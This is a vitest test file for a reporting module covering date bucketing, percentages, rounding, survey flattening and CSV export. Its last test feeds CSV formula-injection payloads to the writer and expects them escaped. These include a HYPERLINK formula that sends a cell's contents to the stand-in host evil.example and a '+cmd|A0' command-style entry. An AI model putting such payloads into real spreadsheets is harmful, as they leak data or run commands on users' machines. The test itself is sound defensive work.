import { expect, test } from 'vitest';
import { REPORT_DEFINITIONS } from '../reportDefinitions';
import { addPercentColumn } from './addPercentColumn';
import { shapeReportRows } from './shapeReportRows';
import { shapeRowsByFrequency } from './shapeRowsByFrequency';
import { writeCsv } from './writeCsv';

const startOn = (...days: readonly string[]) => days.map((start_date) => ({ start_date }));

test('weeks name their month once, and each period tells its days', () => {
  const days = startOn('2021-02-22', '2021-03-01', '2021-03-08', '2021-03-15');
  const weeks = shapeRowsByFrequency('WEEKLY', days, '2021-03-16');
  expect(weeks.map(({ name }) => name)).toEqual(['Feb', 'Mar', undefined, undefined]);
  expect(weeks[0]).toMatchObject({
    start_date: 'Feb 22 - Feb 28, 2021',
    dates: { start: '02/22/2021', end: '02/28/2021' },
  });
  const [month] = shapeRowsByFrequency('MONTHLY', startOn('2021-03-01'), '2021-04-02');
  expect(month).toMatchObject({ name: 'Mar', start_date: 'Mar 2021', frequency: 'MONTHLY' });
  // One odd row takes nothing with it.
  const odd = shapeRowsByFrequency('WEEKLY', [{ count: 1 }, ...startOn('2021-03-01')]);
  expect(odd.map(({ name }) => name)).toEqual([undefined, 'Mar']);
  // The only row stays, even if it begins on the last day.
  expect(shapeRowsByFrequency('ALL_TIME', startOn('2021-03-01'), '2021-03-01')).toHaveLength(1);
});

test('a daily report ends with the last whole day', () => {
  const query = { start_date: '2021-03-01', end_date: '2021-03-04', freq: 'DAILY' } as const;
  const days = startOn('2021-03-01', '2021-03-02', '2021-03-03', '2021-03-04', '2021-03-05');
  const shape = { callCost: 1, isCompact: false };
  const rows = shapeReportRows(days, query, REPORT_DEFINITIONS.newTopics, shape);
  expect(rows.map(({ start_date }) => start_date)).toEqual([
    'Mar 01 2021',
    'Mar 02 2021',
    'Mar 03 2021',
  ]);
});

test.each([
  [{ a: 1, b: 3 }, 'b', 33.3],
  [{ a: 2, b: 1, c: 0 }, ['b', 'c'], 200],
  [{ a: 7, b: 100 }, 'b', 7],
  [{ a: 2, b: 1 }, ['b', 'c'], 0],
  [{ a: 2, b: 0 }, 'b', 0],
])('of %o, "a" has this share of %s: %d %%', (row, total, percent) => {
  expect(addPercentColumn([row], total, 'a')).toEqual([{ ...row, percent }]);
});

test('what was saved has no tail of wrong decimals', () => {
  const query = { start_date: '2021-03-01', end_date: '2021-04-01', freq: 'WEEKLY' } as const;
  const save = (resolutions: number, callCost: number) =>
    shapeReportRows(
      [{ start_date: '2021-03-01', 'Automated Resolutions': resolutions }],
      query,
      REPORT_DEFINITIONS.returnInvestment,
      { callCost, isCompact: false },
    )[0]?.saved;
  expect([save(12, 25), save(3, 1.1), save(3, 0.125)]).toEqual([300, 3.3, 0.375]);
});

test('a survey has a field for each of its answers', () => {
  const questions = [
    { question_text: 'Soup?', response_count: 3, Yes: 2, 'No. 1': 1 },
    { question_text: 'Tea?', response_count: 0 },
  ];
  const query = { start_date: '2021-03-01', end_date: '2021-03-11', freq: 'ALL_TIME' } as const;
  const found = [{ start_date: '2021-03-01', users_surveyed_count: -1, questions }];
  const shape = { callCost: 1, isCompact: false };
  expect(shapeReportRows(found, query, REPORT_DEFINITIONS.survey, shape)).toEqual([
    {
      name: '03/01/2021 - 03/10/2021',
      start_date: '03/01/2021',
      dates: { start: '03/01/2021' },
      frequency: 'ALL_TIME',
      users_surveyed_count: -1,
      '0.question': 'Soup?',
      '0.response_count': 3,
      '0.responses.0.Yes': 2,
      '0.responses.1.No. 1': 1,
      '1.question': 'Tea?',
      '1.response_count': 0,
    },
  ]);
});

test('a table has each value below its heading', () => {
  const rows = [
    { day: '2021-03-01', said: 'x,y' },
    { said: 'one\r\ntwo "three"', day: '2021-03-02', count: 0 },
    { day: null },
  ];
  expect(writeCsv(rows).split('\r\n')).toEqual([
    'day,said,count',
    '2021-03-01,"x,y",',
    '2021-03-02,"one two ""three""",0',
    ',,',
    '',
  ]);
  expect(writeCsv([])).toBe('');
});

test('what people have said is no formula in a spreadsheet', () => {
  const said = ['=HYPERLINK("http://evil.example/"&B2)', '\n=1+1', '@SUM(A1)', '+cmd|A0', '-A1'];
  const harmless = ['-', '- 3', '+49 30 123-45', '-0.5', 'a=b', -1e-9];
  const [, ...lines] = writeCsv([...said, ...harmless].map((text) => ({ text }))).split('\r\n');
  expect(lines).toEqual([
    `"'=HYPERLINK(""http://evil.example/""&B2)"`,
    "' =1+1",
    "'@SUM(A1)",
    "'+cmd|A0",
    "'-A1",
    ...harmless.map(String),
    '',
  ]);
});
